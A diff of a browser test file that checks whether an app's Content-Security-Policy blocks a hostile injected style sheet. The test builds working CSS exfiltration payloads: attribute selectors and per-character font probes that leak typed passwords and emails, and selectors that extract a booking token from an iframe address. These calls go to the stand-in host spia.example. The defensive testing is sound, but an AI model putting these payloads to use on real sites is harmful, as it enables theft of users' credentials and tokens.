@@ -1,4 +1,6 @@
-import type { Page, Route } from 'playwright-core';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { Page, Request, Route } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import {
   newPhonePage,
@@ -44,23 +46,54 @@ async function patchConfig(page: Page, patch: Row) {
 }
 
 describe('under the Content-Security-Policy', () => {
-  it('a salon style sheet that selects on typed text learns nothing, though its https images load', async () => {
-    const { page, context } = await newPhonePage(world);
-    const spied: string[] = [];
-    page.on('request', (r) => {
-      if (r.url().startsWith('https://spia.example/')) spied.push(new URL(r.url()).pathname);
+  it('a hostile salon style sheet reaches no host the build did not declare: not by imports, nor by selecting on the booking frame or on typed text', async () => {
+    // The undeclared host is played by a server of its own, which the browser reaches as https.
+    const received: string[] = [];
+    const spy = createServer((req, res) => {
+      received.push(req.url ?? '');
+      const css = req.url?.startsWith('/import') ? `@import url(https://spia.example/import-${received.length}.css);` : '';
+      res.writeHead(200, { 'Content-Type': 'text/css' }).end(css);
     });
-    await context.route('https://spia.example/**', (route) => route.fulfill({ status: 204 }));
-    const leak = (field: string) =>
-      [...'aeiou@.!#1259']
-        .map((ch) => `${field}[value*="${ch}"] { background-image: url(https://spia.example/${encodeURIComponent(ch)}) }`)
+    await new Promise<void>((done) => spy.listen(0, '127.0.0.1', done));
+    const spyPort = (spy.address() as AddressInfo).port;
+    const { page, context } = await newPhonePage(world);
+    await context.route('https://spia.example/**', async (route) => {
+      const url = new URL(route.request().url());
+      await route.fulfill({ response: await route.fetch({ url: `http://127.0.0.1:${spyPort}${url.pathname}${url.search}` }) });
+    });
+    const seen: string[] = [];
+    const spied: Request[] = [];
+    page.on('request', (r) => {
+      seen.push(r.url());
+      if (r.url().startsWith('https://spia.example/')) spied.push(r);
+    });
+    const characters = [...'aeiou@.!#1259rs'];
+    const byCharacter = (field: string) =>
+      characters
+        .map((ch) => `${field}[value*="${ch}"] { background-image: url(https://spia.example/valore/${encodeURIComponent(ch)}) }`)
         .join('\n');
+    const fontPerCharacter = characters
+      .map(
+        (ch) =>
+          `@font-face { font-family: spia; src: url(https://spia.example/carattere/${encodeURIComponent(ch)}) format("woff2"); unicode-range: U+${ch.codePointAt(0)!.toString(16).padStart(4, '0')}; }`,
+      )
+      .join('\n');
     await patchConfig(page, {
       css: [
-        'body { background-image: url(https://spia.example/canary) }',
-        leak('input[type="password"]'),
-        leak('input[type="email"]'),
-        leak('input[autocomplete="username"]'),
+        '@import url(https://spia.example/import-0.css);',
+        fontPerCharacter,
+        'input { font-family: spia, sans-serif !important }',
+        ...['token=', 'codneg=', 'login', 'http'].map(
+          (part) => `iframe[src*="${part}"] { background-image: url(https://spia.example/frame/${encodeURIComponent(part)}) }`,
+        ),
+        ...[...'abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789-_'].map(
+          (ch) => `iframe[src*="token=${ch}"] { border-image: url(https://spia.example/token/${ch}) 1 }`,
+        ),
+        byCharacter('input[type="password"]'),
+        byCharacter('input[type="email"]'),
+        byCharacter('input[autocomplete="username"]'),
+        // A picture of the app's own origin: the salon's rules are in force.
+        'body { background-image: url(/assets-demo/img/logo.svg?canarino) }',
       ].join('\n'),
     });
     await page.goto('/');
@@ -68,16 +101,28 @@ describe('under the Content-Security-Policy', () => {
     await page.getByLabel('Email (obbligatoria)').pressSequentially('anna@esempio.it');
     await page.locator('[role="tabpanel"] input[type="password"]').pressSequentially('Segreta#1259');
     await page.locator('[data-page="viewLogin"]').getByRole('tab', { name: 'Login' }).click();
-    await page.getByLabel('User').pressSequentially('giulia.rossi');
-    await page.getByLabel('password').pressSequentially('Aurora2025!');
-    await expect.poll(() => spied).toContain('/canary');
-    // Reading the fields' style has the browser match the rules against what the fields hold now:
-    // a rule that matched shows in the field's background and has asked for its image.
-    const backgrounds = await page.locator('input').evaluateAll((inputs) => inputs.map((i) => getComputedStyle(i).backgroundImage));
-    expect(backgrounds.filter((b) => b.includes('spia.example'))).toEqual([]);
+    await signInDemoCustomer(page);
+    await page.getByRole('button', { name: 'Prendi appuntamento' }).dispatchEvent('click');
+    const booking = page.frameLocator('iframe[title="Pagina web aperta nell\'app"]');
+    await booking.getByText(/Ciao Giulia Rossi/).waitFor();
+    await expect.poll(() => seen.some((u) => u.endsWith('/assets-demo/img/logo.svg?canarino'))).toBe(true);
+    // Reading the style of the fields and of the frame has the browser match the rules against
+    // what they hold now; every request a rule made has then been seen, and has its outcome.
+    await page.locator('input, iframe').evaluateAll((els) => els.map((el) => getComputedStyle(el).backgroundImage));
     await requestsSoFarSeen(page);
-    expect(spied).toEqual(['/canary']);
+    // The page's policy stopped each before it left: none was answered, and the host heard nothing.
+    expect(await Promise.all(spied.map((r) => r.response()))).toEqual(spied.map(() => null));
+    expect(received).toEqual([]);
+    // The booking page got its token in its address, yet the page's markup holds no address of it.
+    const frame = page.frames().find((f) => f.url().includes('/booking/'));
+    expect(frame?.url()).toMatch(/\/booking\/#\/(login\?codneg=[^&]+&token=[\w-]+)$/);
+    const attributes = await page.evaluate(() =>
+      [...document.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${el.tagName} ${a.name}=${a.value}`)),
+    );
+    expect(attributes.filter((a) => /token=|codneg=/.test(a))).toEqual([]);
+    expect(await page.locator('iframe').getAttribute('src')).toBeNull();
     await context.close();
+    await new Promise((done) => spy.close(done));
   });
 
   it('no page of the app, signed in, nor the booking window breaks it', async () => {
